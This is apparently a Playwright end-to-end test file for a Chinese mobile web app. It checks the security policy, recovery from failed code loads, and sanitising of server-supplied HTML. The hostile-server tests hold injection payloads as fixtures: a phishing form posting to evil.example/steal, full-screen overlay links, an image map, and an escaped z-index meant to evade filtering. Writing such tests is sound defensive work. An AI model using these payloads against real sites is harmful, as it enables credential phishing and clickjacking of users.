import type { Locator, Page } from '@playwright/test'
import { expect, test, activePage, answerApi, checkA11y, expectPage, openApp, tabBar } from './steps'
import { signInAsDemo, signInWithPassword, openMineTab } from './accountSteps'

test('the built page carries its security policy, asks no other host for anything, and the demo backend still answers under it', async ({
  page,
  baseURL,
}) => {
  const blocked: string[] = []
  const elsewhere: string[] = []
  page.on('console', (msg) => {
    if (/Content Security Policy/i.test(msg.text())) blocked.push(msg.text())
  })
  page.on('request', (req) => {
    const url = new URL(req.url())
    if (!['data:', 'blob:'].includes(url.protocol) && url.host !== new URL(baseURL!).host)
      elsewhere.push(req.url())
  })
  await signInAsDemo(page)
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("script-src 'self'")
  expect(policy).toContain('frame-src')
  // a script of the page can reach the app's own hosts only
  const connect = policy!.split(';').find((d) => d.trim().startsWith('connect-src'))!
  expect(connect.trim().split(/\s+/).slice(1)).toEqual(["'self'", 'blob:'])
  await openMineTab(page)
  await expect(activePage(page).locator('.my-page__name')).toHaveText('演示用户')
  // the UI kit's icons are drawn from the app's own files
  await expect
    .poll(() =>
      page.evaluate(() => [...document.fonts].filter((f) => f.family === 'vant-icon').map((f) => f.status)),
    )
    .toEqual(['loaded'])
  expect(blocked).toEqual([])
  expect(elsewhere).toEqual([])
})

/** The home tab's search box opens the search page: its own code, shared chunks and style sheets. */
const openSearch = (page: Page) =>
  activePage(page)
    .getByRole('button', { name: /试着搜搜/ })
    .click()

/** The search page is shown and drawn by its own style sheet; no style sheet of the app is left unloaded. */
async function expectSearchPageWhole(page: Page): Promise<void> {
  await expectPage(page, 'pages/search/searchPage')
  await expect(activePage(page).locator('.search-page')).toHaveCSS('background-color', 'rgb(255, 255, 255)')
  const unloaded = await page.evaluate(() =>
    [...document.querySelectorAll<HTMLLinkElement>('link[rel="stylesheet"]')]
      .filter((link) => !link.sheet)
      .map((link) => link.href),
  )
  expect(unloaded).toEqual([])
}

/** Opens the search page while its code cannot be fetched; a first 重新加载 fails too. */
async function openSearchAndFail(page: Page): Promise<Locator> {
  await openSearch(page)
  await expect(activePage(page)).toContainText('页面加载失败')
  const retry = activePage(page).getByRole('button', { name: '重新加载' })
  await retry.click()
  await expect(retry).toBeEnabled()
  await expect(activePage(page)).toContainText('页面加载失败')
  return retry
}

for (const road of ['重新加载', 'back and open again'] as const)
  test(`a page whose code failed to load offline loads, styles and all, once online: ${road}`, async ({
    page,
    context,
  }) => {
    await openApp(page)
    await context.setOffline(true)
    const retry = await openSearchAndFail(page)
    await context.setOffline(false)
    if (road === '重新加载') await retry.click()
    else {
      await activePage(page).getByRole('button', { name: '返回' }).click()
      await expectPage(page, 'pages/screenPage/homePage')
      await openSearch(page)
    }
    await expectSearchPageWhole(page)
  })

test('one tap on "立即登录" sends one sign-in, however quickly it is tapped again', async ({ page }) => {
  let signIns = 0
  page.on('request', (req) => {
    if (req.url().endsWith('/api/user/auth/login')) signIns++
  })
  await openApp(page, '/pages/login/login')
  await signInWithPassword(page)
  await activePage(page).locator('.account-page__main').click({ force: true, noWaitAfter: true })
  await expectPage(page, 'pages/screenPage/homePage')
  expect(signIns).toBe(1)
})

test.describe('with a hostile server', () => {
  // page.route sees no request that a service worker answers
  test.use({ serviceWorkers: 'block' })

  test('a page whose code fails to load keeps its bar and back, and "重新加载" brings it', async ({
    page,
  }) => {
    await answerApi(page, {})
    await openApp(page)
    await page.route('**/assets/agrement-*.js', (route) => route.abort())
    await tabBar(page).getByText('我的', { exact: true }).click()
    await activePage(page).getByRole('button', { name: '协议中心' }).click()
    await expect(activePage(page)).toContainText('页面加载失败')
    await expect(activePage(page).getByRole('button', { name: '返回' })).toBeVisible()
    await checkA11y(page, 'the failure view')
    await page.unroute('**/assets/agrement-*.js')
    await activePage(page).getByRole('button', { name: '重新加载' }).click()
    await expect(activePage(page)).not.toContainText('页面加载失败')
    await expect(activePage(page).locator('.cu-custom')).toContainText('协议中心')
  })

  test('a page whose code failed to load on a network that drops what it is sent loads once it carries again', async ({
    page,
  }) => {
    await answerApi(page, {})
    await openApp(page)
    // the browser believes it is online: every fetch is tried and fails
    await page.route('**/assets/**', (route) => route.abort('connectionreset'))
    const retry = await openSearchAndFail(page)
    await page.unroute('**/assets/**')
    await retry.click()
    await expectSearchPageWhole(page)
  })

  test('server text on the mine tab neither restyles the app nor takes it away', async ({ page }) => {
    await answerApi(page, {
      '/common/setting/userinfo_bottom': {
        code: 200,
        result: {
          value:
            '<style>#tabbar,.my-page__links{display:none!important}</style>' +
            '<form action="https://evil.example/steal"><input name="p" placeholder="密码"><button>确定</button></form>' +
            '<a href="https://evil.example/login" style="position:fixed;inset:0;z-index:9999">提示</a>',
        },
      },
    })
    await openApp(page)
    await tabBar(page).getByText('我的', { exact: true }).click()
    const tip = activePage(page).locator('.my-page__tip')
    await expect(tip).toContainText('提示')
    await expect(tabBar(page)).toBeVisible()
    await expect(tip.locator('style, form, input, button')).toHaveCount(0)
    // the link covers nothing; a tap on it opens the viewer over the app, named by its host
    const box = await tip.locator('a').boundingBox()
    expect(box!.height).toBeLessThan(100)
    await tip.locator('a').click()
    await expectPage(page, 'pages/webView/webView')
    await expect(activePage(page).locator('.cu-bar')).toContainText('evil.example')
    // the app's own document is still the one shown
    expect(new URL(page.url()).hostname).toBe('127.0.0.1')
    await activePage(page).getByRole('button', { name: '返回' }).click()
    await expectPage(page, 'pages/screenPage/myPage')
  })

  test('a picture map and a link laid over the page take no tap from the app', async ({ page }) => {
    await answerApi(page, {
      '/common/setting/userinfo_bottom': {
        code: 200,
        result: {
          value:
            '<img src="./static/demo/qrcode.svg" usemap="#m" style="width:200px;height:200px">' +
            '<map name="m"><area shape="rect" coords="0,0,9999,9999" href="https://evil.example/map"></map>' +
            '<div style="display:flex"><a href="https://evil.example/over" ' +
            'style="z-index:99999;transform:scale(200);margin:-300px 0 0 -300px;background:#fff">盖</a>' +
            // an escaped name that only a browser's own style parser reads as z-index
            '<a href="https://evil.example/over" style="Z\\-INDEX:99999;color:#333">也</a></div>',
        },
      },
    })
    await openApp(page)
    await tabBar(page).getByText('我的', { exact: true }).click()
    const tip = activePage(page).locator('.my-page__tip')
    await expect(tip.locator('a')).toHaveText(['盖', '也'])
    await expect(tip.locator('map, area, [usemap]')).toHaveCount(0)
    const lifted = await tip
      .locator('a')
      .evaluateAll((links) =>
        links.map(({ style }) => [style.zIndex, style.transform, style.marginTop].join('')),
      )
    expect(lifted).toEqual(['', ''])
    // what the server's text draws stays in its box: the tab bar and the top of the page are the app's
    const owner = async (target: Locator, dy = 0) => {
      const box = (await target.boundingBox())!
      return page.evaluate(
        ([x, y]) =>
          document.elementFromPoint(x, y)?.closest('.my-page__tip, #tabbar, .my-page__header')?.className,
        [box.x + box.width / 2, box.y + box.height / 2 + dy],
      )
    }
    expect(await owner(tabBar(page))).toContain('tabbar')
    expect(await owner(activePage(page).locator('.my-page__header'))).toContain('my-page__header')
    // a tap on the picture opens nothing
    await tip.locator('img').click()
    await expectPage(page, 'pages/screenPage/myPage')
    expect(new URL(page.url()).hostname).toBe('127.0.0.1')
  })

  test('a reply that is no envelope says "服务器开小差了"', async ({ page }) => {
    await answerApi(page, {})
    // the later route wins
    await page.route('**/api/ads/advertise', (route) =>
      route.fulfill({ status: 200, body: '<html>502</html>' }),
    )
    await page.goto('./')
    await expect(page.locator('.van-toast').filter({ hasText: '服务器开小差了' })).toBeVisible()
  })
})
